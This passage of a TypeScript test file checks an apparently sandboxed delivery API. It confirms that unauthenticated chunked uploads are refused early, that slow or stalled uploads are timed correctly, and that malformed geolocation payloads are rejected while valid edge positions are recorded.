  // early.
  const chunkedHead = (path: string, type: string, authorization = '') => `POST /api/v4${path} HTTP/1.1\r\nHost: sandbox\r\n${authorization}Content-Type: ${type}\r\nTransfer-Encoding: chunked\r\n\r\n`;

  it.each([
    ['an ID photo in Base64, no token', `/orders/${ID_ORDER}/idverification`, 'application/json', ''],
    ['a note, an unknown token', '/orders/ord-5b21e4/notes', 'application/json', 'Authorization: Bearer at-unknown\r\n'],
    ['a form, no token', '/orders/ord-5b21e4/image', 'multipart/form-data; boundary=x', ''],
    ['a body of no declared type, no token', '/orders/ord-5b21e4/image', 'application/octet-stream', ''],
  ])('a body of 20 MB sent chunked (%s) is refused with a 401 while most of it is still unsent', async (_case, path, type, authorization) => {
    // 64 KB every 5 ms: the whole would take more than a second and a half to leave.
    const pieces = chunked(piecesOf(Buffer.alloc(TWENTY_MB, 'A'), 64 * 1024));
    const exchange = await sendSlowly(chunkedHead(path, type, authorization), pieces, 5);
    expect(statusLine(exchange.heard)).toBe('HTTP/1.1 401 Unauthorized');
    // A tenth is 2 MB, or 32 of the 320 pieces, which leave in about 160 ms. Reading the whole
    // body before the session check would go far past that.
    expect(exchange.sentBeforeAnswer).toBeLessThan(TWENTY_MB / 10);
    const logged = (await sandbox.app.inject({ method: 'GET', url: `/__sandbox/requests?path=${path}` })).json().requests as Array<{ body: unknown }>;
    expect(logged.map((entry) => entry.body)).toEqual([null]);
  });

  it('the sign-in paths still take their bodies without a session, chunked too', async () => {
    // A stream has no known length, so fetch sends it chunked. Node's fetch demands duplex 'half'
    // for such a body, and the cast is there for types that lack the option.
    const sendChunked = (path: string, body: unknown) =>
      fetch(`${origin}/api/v4${path}`, { method: 'POST', headers: { 'content-type': 'application/json' }, body: new Blob([JSON.stringify(body)]).stream(), duplex: 'half' } as RequestInit);
    expect((await sendChunked('/auth/passwordless', { phone_number: '+15551230001' })).status).toBe(200);
    const { code } = (await sandbox.app.inject({ method: 'GET', url: '/__sandbox/codes?key=%2B15551230001' })).json() as { code: string };
    const signedIn = await sendChunked('/auth/session', { phone_number: '+15551230001', code });
    expect(signedIn.status).toBe(200);
    const { refresh_token: refreshToken } = (await signedIn.json()) as { refresh_token: string };
    expect((await sendChunked('/auth/refresh', { refresh_token: refreshToken })).status).toBe(200);
  });

  // The counterpart of the refusals above: checking the session before the body must not lose the
  // body of a caller who has one.
  it('an upload with a session is still taken whole', async () => {
    expect((await upload(UPLOAD_ROUTES[0], tinyPng('signature'), 'image/png')).status).toBe(200);
  });
});

describe('a slow upload, at the default time-outs', () => {
  beforeEachStart();

  /** A form of one photo, as the app uploads the bag photo. */
  function photoForm(): { head: (token: string) => string; body: Buffer; photo: Buffer } {
    // Each channel is kept within 0 to 255, and neighbouring pixels differ: at x = 10, y = 20 the
    // colour is 330 % 256 = 74, then 200, then 10 ^ 20 = 30.
    const photo = rgbPng(256, 256, (x, y) => [(x * 7 + y * 13) % 256, (x * y) % 256, (x ^ y) % 256]);
    const body = Buffer.concat([
      Buffer.from('--slow\r\ncontent-disposition: form-data; name="delivered_package_photo"; filename="bag.png"\r\ncontent-type: image/png\r\n\r\n'),
      photo,
      Buffer.from('\r\n--slow--\r\n'),
    ]);
    // Content-Length counts the part headers and the closing boundary as well as the photo,
    // whereas the size the sandbox records is the photo's alone.
    const head = (token: string) =>
      `POST /api/v4/orders/ord-5b21e4/image HTTP/1.1\r\nHost: sandbox\r\nAuthorization: Bearer ${token}\r\nContent-Type: multipart/form-data; boundary=slow\r\nContent-Length: ${body.length}\r\n\r\n`;
    return { head, body, photo };
  }

  // Slow by nature: the photo takes seventy seconds to arrive, past the minute any whole-request
  // limit would allow; beside it, a copy that stops halfway shows the silence that ends one.
  it('is kept once when it keeps coming for over a minute, and one that stops is ended 408 after thirty silent seconds', async () => {
    const token = await tokenOf(1001);
    const { head, body, photo } = photoForm();
    // Rounding up gives at most seventy pieces, sent one a second.
    const pieces = piecesOf(body, Math.ceil(body.length / 70));
    // Side by side, so the test lasts as long as the slower one. The second stops after ten
    // pieces, at about ten seconds, and should be ended at about forty.
    const [kept, stopped] = await Promise.all([sendSlowly(head(token), pieces, 1_000), sendSlowly(head(token), pieces.slice(0, 10), 1_000)]);

    expect([statusLine(kept.heard), kept.lastPieceAt > 60_000]).toEqual(['HTTP/1.1 200 OK', true]);
    const uploads = await uploadsOf(1001);
    // One entry, not two: the halted copy must leave nothing behind, and the slow one must not be
    // stored twice.
    expect(uploads.map((entry) => [entry.mimeType, entry.size])).toEqual([['image/png', photo.length]]);
    expect(statusLine(stopped.heard)).toBe('HTTP/1.1 408 Request Timeout');
    // Without an answer the 0 makes the silence negative, so the next check fails instead of
    // passing by accident.
    const silence = (stopped.answeredAt ?? 0) - stopped.lastPieceAt;
    // A tenth of a second of slack below the thirty, since the piece is timed here and the silence
    // in the sandbox.
    expect(silence).toBeGreaterThanOrEqual(29_900);
    expect(silence).toBeLessThan(45_000);
  }, 120_000);
});

describe('positions', () => {
  beforeEachStart();

  // Takes the body as text, because some cases cannot be made with JSON.stringify: it would write
  // an infinite number as null.
  const post = async (payload: string) =>
    sandbox.app.inject({ method: 'POST', url: '/api/v4/geolocation', headers: { authorization: `Bearer ${await tokenOf(1120)}`, 'content-type': 'application/json' }, payload });
  const recorded = async () => (await sandbox.app.inject({ method: 'GET', url: '/__sandbox/location/requests?driverId=1120&kind=geolocation' })).json() as unknown[];

  // Covers wrong shapes, a number given as text, a missing longitude and values just outside the
  // ranges. The text 1e400 is valid JSON but too large for a double, so it parses to Infinity and
  // must be caught by the range or finiteness of the value.
  it.each([
    ['{"location":"x"}'],
    ['[null]'],
    ['"here"'],
    ['{"latitude":"40.7","longitude":-73.9}'],
    ['{"latitude":40.7}'],
    ['{"latitude":90.5,"longitude":0}'],
    ['{"latitude":0,"longitude":-180.1}'],
    ['{"latitude":1e400,"longitude":0}'],
    ['{"latitude":null,"longitude":null}'],
  ])('refuse %s with a 400 and record nothing', async (payload) => {
    const reply = await post(payload);
    expect(reply.statusCode).toBe(400);
    expect(await recorded()).toEqual([]);
  });

  it('take what the app posts, to the edges of the globe, and record each', async () => {
    const appPosition = { latitude: 40.7163, longitude: -73.9645, timestamp: '2026-03-02T09:00:00Z', location_id: 12, odometer: 0, metadata: { accuracy: 5, isMoving: false } };
    // The limits themselves count as inside: latitude from -90 to 90 and longitude from -180 to
    // 180, here tried in both opposite pairs.
    const positions = [appPosition, { latitude: -90, longitude: 180 }, { latitude: 90, longitude: -180 }];
    for (const position of positions) expect((await post(JSON.stringify(position))).statusCode).toBe(201);
    // Compares whole objects in the order sent, so the extra fields such as odometer and metadata
    // must be recorded unchanged.
    expect(await recorded()).toEqual(positions);
  });
});
